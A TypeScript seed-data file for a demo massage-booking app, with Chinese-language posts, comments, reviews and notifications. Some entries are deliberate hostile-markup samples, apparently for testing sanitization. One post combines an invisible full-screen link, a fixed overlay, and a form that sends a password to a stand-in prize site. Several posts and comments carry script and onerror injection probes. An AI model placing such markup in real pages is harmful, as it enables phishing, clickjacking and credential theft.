// Posts with their comments and likes, follows, comments on technicians, messages.
import type { Dynamic, DynamicComment, Follow, Like, Member, Message, TechComment, Technician } from '../types'
import { at } from './time'

const LONG_POST =
  '<p>很多客户问我，<strong>肩颈酸痛</strong>到底该怎么缓解？其实日常的小习惯最重要：坐姿端正，屏幕与视线齐平，每隔一小时起身活动五分钟；' +
  '睡觉时枕头不要太高，侧睡时枕头与肩同宽；洗澡时用热水冲肩颈三到五分钟，能帮助肌肉放松。</p><p>如果已经酸痛很久，建议预约一次专业调理，再配合拉伸效果更好。</p>'

/** A hostile post: an invisible full-screen link, a form asking for a password, a fixed cover, a script. */
export const HOSTILE_POST =
  '<p>限时福利，先到先得<a href="https://prize.example.net/win" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block;opacity:0">领取</a></p>' +
  '<form action="https://prize.example.net/collect" method="post"><input name="password" type="password" placeholder="输入登录密码领奖"><button type="submit">立即领奖</button></form>' +
  '<div style="position:fixed;inset:0;z-index:99998;background:#fff">全屏覆盖</div>' +
  '<p>详情见<a href="https://prize.example.net/rules">活动规则</a><a href="javascript:window.__postRan=4">点我</a></p><script>window.__postRan=3</script>'

export function seedDynamics(techs: Technician[]): Dynamic[] {
  const posts: [number, number, number, string, string, string, number][] = [
    // id, technician, type (0 images, 1 video), text, images, video, hours ago
    [1, 2, 0, '<p>今天给客户做了一次肩颈调理，客户说肩膀轻松多了，开心！</p>', '/static/demo/post/p1_1.png,/static/demo/post/p1_2.png', '', 3],
    [2, 3, 1, '<p>足底按摩的正确手法，一分钟学会。</p>', '', '/static/demo/video/workbench-intro.webm', 20],
    [3, 1, 0, '<p>新到的艾草精油，下周起艾灸理疗都用它。</p>', '/static/demo/post/p3_1.png', '', 30],
    [4, 4, 0, '<p>久坐办公的朋友记得每小时起来活动一下肩颈哦。</p>', '', '', 50],
    [5, 2, 0, '<p>周末的预约已满，感谢大家的支持！</p>', '/static/demo/post/p5_1.png, /static/demo/post/p5_2.png,/static/demo/post/p5_3.png', '', 80],
    [6, 3, 0, '<p>今天的<em>足疗</em>课程结束啦，学员们都很认真。</p>', '/static/demo/post/p6_1.png', '', 90],
    [7, 2, 0, LONG_POST, '/static/demo/post/p7_1.png,/static/demo/post/p7_2.png', '', 100],
    // member-written markup that tries to run: it must be drawn as harmless text and pictures
    [8, 2, 0, '<p>新手法分享<img src="x" onerror="window.__postRan=1"></p><script>window.__postRan=2</script>', '', '', 120],
    [9, 2, 0, '<p>下雨天记得给膝盖保暖～</p>', '', '', 140],
    [10, 2, 0, '<p>感谢老客户的推荐，<b>本月</b>新客户预约立减。</p>', '/static/demo/post/p10_1.png', '', 160],
    [11, 2, 0, '<p>明天休息一天，后天照常接单。</p>', '', '', 180],
    [12, 2, 0, '<p>第一次发动态，请多关照！</p>', '/static/demo/post/p12_1.png', '', 200],
    // by 李雷 in the name of the technician bound to him: markup that would take over the screen
    [13, 6, 0, HOSTILE_POST, '', '', 60],
  ]
  // posts written by a member who is not the technician they name
  const writers: Record<number, { member_id: number; name: string }> = { 13: { member_id: 3, name: '李雷' } }
  // made-up bases and counted views of a few posts; the rest start from the counted views alone
  const browse: Record<number, [number, number]> = { 1: [9000, 1000], 3: [800, 66], 4: [0, 7] }
  return posts.map(([dynamic_id, techId, dynamic_type, text, images, video, hoursAgo]) => {
    const t = techs.find((x) => x.technician_id === techId)!
    const [virtually_browse_num, true_browse_num] = browse[dynamic_id] ?? [0, 50 + dynamic_id * 13]
    return {
      dynamic_id,
      id: dynamic_id,
      dynamic_type,
      text,
      images,
      video,
      video_cover: video ? `/static/demo/post/p${dynamic_id}_cover.png` : '',
      technician_id: t.technician_id,
      technician_name: t.nickname || t.name,
      member_id: writers[dynamic_id]?.member_id ?? t.member_id,
      member_id_name: writers[dynamic_id]?.name ?? (t.nickname || t.name),
      user_nickname: writers[dynamic_id]?.name ?? (t.nickname || t.name),
      headimg: t.headimg,
      work_img: t.work_img,
      category_id: '',
      create_time: at(-hoursAgo * 60),
      virtually_browse_num,
      true_browse_num,
      dynamic_comment_num: 0,
      dynamic_comment_likes_num: 0,
      // a little way off the technician's own spot, as where a post was written
      latitude: +(t.latitude + (dynamic_id % 3) * 0.01).toFixed(6),
      longitude: t.longitude,
      status: 1,
      auth_status: 1,
    }
  })
}

export function seedDynamicComments(members: Member[]): DynamicComment[] {
  const rows: [number, number, number, string, string | null][] = [
    // id, post, member (0: someone whose name the server no longer has), text, its reply
    [1, 1, 1, '<p>静静老师手法真的好！</p>', null],
    [2, 1, 2, '<p>上周约过，力度刚好。</p>', null],
    [3, 2, 1, '<p>学到了，回家试试。</p>', null],
    [4, 5, 3, '<p>下周还能约吗？</p>', '可以的，提前一天约就好~'],
    [5, 2, 0, '<p>手法很专业<img src="x" onerror="window.__commentRan=1"></p>', '谢谢支持'],
    [6, 2, 2, '<script>window.__commentRan=2</script>收藏了', null],
  ]
  return rows.map(([comment_id, dynamic_id, member_id, comment_content, reply]) => {
    const m = members.find((x) => x.member_id === member_id)
    return {
      comment_id,
      dynamic_id,
      member_id,
      comment_content,
      is_focus: 0,
      reply_comment_id: 0,
      technician_id: 0,
      auth_status: 1,
      reason: '',
      create_time: at(-comment_id * 45),
      member_id_name: m?.nickname ?? '',
      headimg: m?.headimg ?? '',
      technician_name: '',
      work_img: '',
      likes: comment_id % 3,
      // a reply without a count of its own
      reply: reply ? (comment_id === 5 ? { name: '阿磊', content: reply } : { name: '静静', likes: 1, content: reply }) : null,
    }
  })
}

export function seedLikes(): Like[] {
  return [
    { id: 1, dynamic_id: 1, member_id: 1 },
    { id: 2, dynamic_id: 1, member_id: 2 },
    { id: 3, dynamic_id: 2, member_id: 3 },
  ]
}

/** The demo member follows 静静 (member 12); 王芳 follows the demo member. */
export function seedFollows(): Follow[] {
  return [
    { follow_id: 1, blogger_id: 12, member_id: 1, create_time: '2025-03-01 10:00:00' },
    { follow_id: 2, blogger_id: 1, member_id: 2, create_time: '2025-03-02 10:00:00' },
  ]
}

/** The posts settings: members who are no technicians may publish, publishing is open. */
export function seedDynamicSettings() {
  return {
    is_user_add: 1,
    status: 1,
    rules_content:
      '<p>1. 发布内容须真实、健康，不得含有违法、低俗或广告信息。</p><p>2. 图片最多9张，视频不超过3分钟。</p><p>3. 违规内容将被删除，情节严重者将被限制发布。</p>',
    categories: [
      { category_id: 1, category_name: '日常分享' },
      { category_id: 2, category_name: '养生知识' },
    ],
  }
}

export function seedTechComments(members: Member[]): TechComment[] {
  const rows: [number, number, number, number, number, number, string, string][] = [
    // id, technician, member, order, total, goods, text, reply
    [1, 2, 1, 5, 5, 5, '手法专业,准时守约,服务周到', '<p>感谢您的认可，期待再次为您服务！</p>'],
    [2, 1, 2, 16, 5, 4, '耐心细致,力度适中', ''],
    [3, 1, 3, 0, 4, 4, '准时到达，服务不错', ''],
    [4, 2, 2, 0, 4, 5, '沟通顺畅', ''],
    [5, 3, 3, 0, 3, 3, '一般般', ''],
  ]
  return rows.map(([id, technician_id, member_id, order_id, total_star, goods_star, text, reply_text]) => {
    const m = members.find((x) => x.member_id === member_id)!
    return {
      id,
      technician_id,
      member_id,
      order_id,
      total_star,
      goods_star,
      text,
      status: 1,
      member_id_name: m.nickname,
      headimg: m.headimg,
      repl_member_id: reply_text ? 12 : null,
      reply_text,
      create_time: at(-id * 600),
    }
  })
}

/**
 * The demo member has both kinds, read and unread, over two pages; 李雷 (member 3) has only
 * order notices.
 */
export function seedMessages(): Message[] {
  const rows: [number, number, string, number, number, number][] = [
    // id, member, text, is_read, is_order, minutes ago
    [1, 1, '您获得一张满100减20优惠券，快去使用吧', 0, 0, 30],
    [2, 1, '无门槛10元券已到账', 1, 0, 600],
    [3, 1, '您有一笔新的订单待接单', 0, 1, 10],
    [4, 2, '您获得一张满100减20优惠券，快去使用吧', 0, 0, 60],
    [5, 1, '新人专享券已放入您的账户', 0, 0, 90],
    [6, 1, '您有一笔新的订单待接单', 1, 1, 120],
    [7, 1, '您的满200减30优惠券将于明天到期', 1, 0, 1440],
    [8, 1, '客户已取消一笔待接单的订单', 1, 1, 1500],
    [9, 1, '周末肩颈调理券已到账', 1, 0, 2880],
    [10, 1, '您有一笔新的订单待接单', 1, 1, 3000],
    [11, 1, '会员日优惠券已到账', 1, 0, 4320],
    [12, 1, '您有一笔新的订单待接单', 1, 1, 4400],
    [13, 1, '首单立减券已到账', 1, 0, 5760],
    [14, 3, '您有一笔新的订单待接单', 0, 1, 20],
    [15, 3, '您有一笔新的订单待接单', 1, 1, 700],
  ]
  return rows.map(([id, member_id, message, is_read, is_order, minutesAgo]) => ({ id, member_id, message, is_read, is_order, create_time: at(-minutesAgo) }))
}
